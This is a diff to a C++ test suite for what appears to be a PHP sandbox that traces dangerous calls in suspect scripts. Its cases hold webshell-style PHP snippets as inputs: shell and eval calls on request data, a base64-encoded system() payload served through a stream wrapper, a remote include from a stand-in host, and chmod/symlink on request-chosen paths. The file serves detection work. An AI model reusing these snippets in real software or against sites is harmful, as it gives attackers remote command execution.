@@ -199,9 +199,9 @@ const std::vector<Case>& Cases() {
        {"bool(true)", "bool(false)", "bool(true)"},
        {},
        {}},
-      {"isset on an ordinary empty array and with a computed key keep stock meaning",
+      {"isset on an ordinary empty array keeps stock meaning; on request input a computed key is present too",
        "$a = array(); var_dump(isset($a['k'])); $k = 'q'; var_dump(isset($_POST[$k]));",
-       {"bool(false)", "bool(false)"},
+       {"bool(false)", "bool(true)"},
        {},
        {}},
       {"null coalescing on request input yields the placeholder",
@@ -420,14 +420,92 @@ const std::vector<Case>& Cases() {
        " passthru(implode(' ', array_values($_REQUEST))); shell_exec(current($_COOKIE));"
        " foreach ($_FILES as $f) { move_uploaded_file($f['tmp_name'], './' . $f['name']); }"
        " var_dump(count($_POST), empty($_REQUEST));",
-       {"system($_REQ\"$_POST[\\\"*\\\"]\");", "exec($_REQ\"$_GET[\\\"*\\\"]\");",
-        "passthru($_REQ\"$_REQUEST[\\\"*\\\"]\");", "shell_exec($_REQ\"$_COOKIE[\\\"*\\\"]\");",
+       {"system($_REQ\"$_POST[\\\"*\\\"]\");", "exec($_REQ\"$_GET[2]\");",
+        "passthru($_REQ\"$_REQUEST[\\\"*\\\"] $_REQUEST[1] $_REQUEST[2]\");",
+        "shell_exec($_REQ\"$_COOKIE[\\\"*\\\"]\");",
         "move_uploaded_file($_REQ\"$_FILES[\\\"*\\\"][\\\"tmp_name\\\"]\", "
         "$_REQ\"./$_FILES[\\\"*\\\"][\\\"name\\\"]\");",
-        "int(1)", "bool(false)"},
+        "int(3)", "bool(false)"},
        {},
        {}},
       {"a function named by a request key", "foreach ($_GET as $k => $v) { $k($v); }", {"$$_GET[*]()"}, {}, {}},
+      {"a walk over a whole request array finds several elements, named and called",
+       "list($f, $a) = array_values($_REQUEST); $f($a); $v = array_values($_POST); system($v[2]);"
+       " $c = $_GET; $x = array_shift($c); exec(array_pop($c)); reset($_COOKIE); passthru(next($_COOKIE));"
+       " $k = array_keys($_GET); $k[1]($_GET['a']); foreach ($_POST as $n => $w) { $n($w); } echo \"after\\n\";",
+       {"$$_REQUEST[\"*\"]()", "$_REQUEST[\"*\"]($_REQ\"$_REQUEST[1]\");", "system($_REQ\"$_POST[2]\");",
+        "exec($_REQ\"$_GET[2]\");", "passthru($_REQ\"$_COOKIE[1]\");", "$$_GET[1]()",
+        "$_GET[1]($_REQ\"$_GET[\\\"a\\\"]\");", "$$_POST[*]()", "$$_POST[1]()", "$$_POST[2]()", "after"},
+       {},
+       {"Undefined [", "not callable"}},
+      {"isset and empty find request elements under computed keys and through copies of the arrays",
+       "$k = 'c' . 'md'; if (isset($_POST[$k])) system($_POST[$k]);"
+       " if (isset($GLOBALS['_GET']['q'])) exec($GLOBALS['_GET']['q']);"
+       " $n = '_COOKIE'; $a = $$n; if (!empty($a['z'])) passthru($a['z']);"
+       " if (array_key_exists('p', $_REQUEST)) shell_exec($_REQUEST['p']);"
+       " $i = filter_input_array(INPUT_POST); if (isset($i['y'])) popen($i['y'], 'r');"
+       " $s = 'HTTP_' . 'X_A'; $d = 'NOT_' . 'SET'; $u = array('a' => 1); $m = 'b';"
+       " var_dump(isset($_SERVER[$s]), isset($_SERVER[$d]), isset($u[$m]), empty($_GET[$k]), isset($u['a']));",
+       {"system($_REQ\"$_POST[\\\"cmd\\\"]\");", "exec($_REQ\"$_GET[\\\"q\\\"]\");",
+        "passthru($_REQ\"$_COOKIE[\\\"z\\\"]\");", "shell_exec($_REQ\"$_REQUEST[\\\"p\\\"]\");",
+        "popen($_REQ\"$_POST[\\\"y\\\"]\", \"r\");", "bool(true)", "bool(false)", "bool(false)", "bool(false)",
+        "bool(true)"},
+       {},
+       {"Undefined ["}},
+      {"a gate on a custom request header finds it present",
+       "$h = getallheaders(); if (isset($h['X-Custom'])) system($h['X-Custom']);"
+       " if (array_key_exists('X-Run', apache_request_headers())) exec(apache_request_headers()['X-Run']);"
+       " if (!empty(getallheaders()['Xcmd'])) passthru(getallheaders()['Xcmd']);",
+       {"system($_REQ\"$_SERVER[\\\"HTTP_X_CUSTOM\\\"]\");", "exec($_REQ\"$_SERVER[\\\"HTTP_X_RUN\\\"]\");",
+        "passthru($_REQ\"$_SERVER[\\\"HTTP_XCMD\\\"]\");"},
+       {},
+       {}},
+      {"archives unpacked to a path are sink lines; an upload opens as an archive",
+       "$z = new ZipArchive; if ($z->open($_FILES['f']['tmp_name']) === true) { $z->extractTo($_POST['d']); }"
+       " $y = new ZipArchive; var_dump($y->open('/nonexistent/a.zip')); $y->extractTo('/var/www/', 'x.php');"
+       " $p = new PharData($_FILES['g']['tmp_name']); $p->extractTo($_POST['e'], null, true); echo \"after\\n\";",
+       {"ZipArchive->extractTo($_REQ\"$_POST[\\\"d\\\"]\");", "bool(true)",
+        "ZipArchive->extractTo(\"/var/www/\", \"x.php\");",
+        "PharData->extractTo($_REQ\"$_POST[\\\"e\\\"]\", null, true);", "after"},
+       {},
+       {"Fatal error"}},
+      {"file operations on request-chosen paths are sink lines",
+       "rename($_POST['a'], $_POST['b']); move_uploaded_file($_FILES['f']['tmp_name'], $_POST['p']);"
+       " symlink('/', $_GET['l']); chmod($_POST['m'], 0777); touch($_GET['t']); link($_GET['t'], 'x');",
+       {"rename($_REQ\"$_POST[\\\"a\\\"]\", $_REQ\"$_POST[\\\"b\\\"]\");",
+        "move_uploaded_file($_REQ\"$_FILES[\\\"f\\\"][\\\"tmp_name\\\"]\", $_REQ\"$_POST[\\\"p\\\"]\");",
+        "symlink(\"/\", $_REQ\"$_GET[\\\"l\\\"]\");", "chmod($_REQ\"$_POST[\\\"m\\\"]\", 511);",
+        "touch($_REQ\"$_GET[\\\"t\\\"]\");", "link($_REQ\"$_GET[\\\"t\\\"]\", \"x\");"},
+       {},
+       {}},
+      {"a switch on request input, computed or in a variable, takes the case that runs a command or code",
+       "switch ($_POST['k']) { case 'a': echo \"hi\\n\"; break; case 'b': case 'bb': system($_POST['c']); break;"
+       " case 'e': eval($_POST['e']); break; default: echo \"d\\n\"; }"
+       " switch (trim($_GET['z'])) { case 'x': echo \"first\\n\"; break; case 'y': echo \"second\\n\"; }"
+       " switch (strtolower($_GET['m'])) { case 'list': echo \"list\\n\"; break; case 'run': eval($_GET['q']); }"
+       " $v = 'b'; switch ($v) { case 'a': echo \"A\\n\"; break; case 'b': echo \"B\\n\"; break; case 'c': "
+       "system('id'); }"
+       " $a = $_COOKIE['a']; switch ($a) { case 'ls': echo \"ls\\n\"; break; case 'sh': echo `$a`; break; default: "
+       "echo 1; }"
+       " $w = $_COOKIE['w']; switch ($w) { case 'p': echo \"p\\n\"; break; case 'q': echo \"q\\n\"; }"
+       " if ($a == 'x' || $a == 'y') echo \"or\\n\";",
+       {"system($_REQ\"$_POST[\\\"c\\\"]\");", "first", "eval($_GET[\"q\"]);", "B",
+        "shell_exec($_REQ\"$_COOKIE[\\\"a\\\"]\");", "p", "or"},
+       {},
+       {"hi", "second", "list", "A\n", "system(\"id\")", "ls\n", "q\n"}},
+      {"code served by the script's own stream wrapper is shown and run",
+       "class W { public $p = 0; public $context;"
+       " function stream_open($path, $mode, $o, &$op) { return true; }"
+       " function stream_read($n) { if ($this->p) return ''; $this->p = 1;"
+       " return base64_decode('PD9waHAgc3lzdGVtKCRfUE9TVFsidyJdKTsgPz4='); }"
+       " function stream_eof() { return $this->p > 0; } function stream_stat() { return array(); }"
+       " function stream_set_option($o, $a, $b) { return false; } }"
+       " stream_wrapper_register('var', 'W'); include 'var://payload'; echo \"after\\n\";"
+       " include 'http://example.invalid/x.php';",
+       {"include(\"var://payload\");", "eval(<?php system($_POST[\"w\"]); ?>);", "system($_REQ\"$_POST[\\\"w\\\"]\");",
+        "after", "include(\"http://example.invalid/x.php\");"},
+       {},
+       {"Failed opening 'var://"}},
       {"extract of request input defines the scope's undefined variables as its elements",
        "extract($_POST); system($cmd); function f() { @extract($_REQUEST); exec($c); } f();"
        " $a = 1; extract(array('z' => 'plain')); passthru($z . $a);",
@@ -655,6 +733,12 @@ const std::vector<Case>& Cases() {
         "after"},
        {},
        {"Call to undefined function"}},
+      {"a loop whose condition is a stand-in ends once its calls are no longer shown",
+       "?><?php while (have_posts()) : the_post(); ?>\n<item><?php the_title(); ?></item>\n<?php endwhile;"
+       " $q = new WP_Query(); while ($q->have_posts()) { $q->the_post(); } echo \"after\\n\";",
+       {"have_posts();", "the_post();", "<item>", "WP_Query->have_posts();", "after"},
+       {},
+       {"Maximum execution time"}},
       {"unknown classes become stand-ins; class_exists still says no",
        "var_dump(class_exists('COM')); $w = new COM('WScript.Shell'); $x = $w->exec('cmd /c ' . $_POST['c']);"
        " echo $x->StdOut->ReadAll(); Db::connect('h'); echo \"after\\n\";",
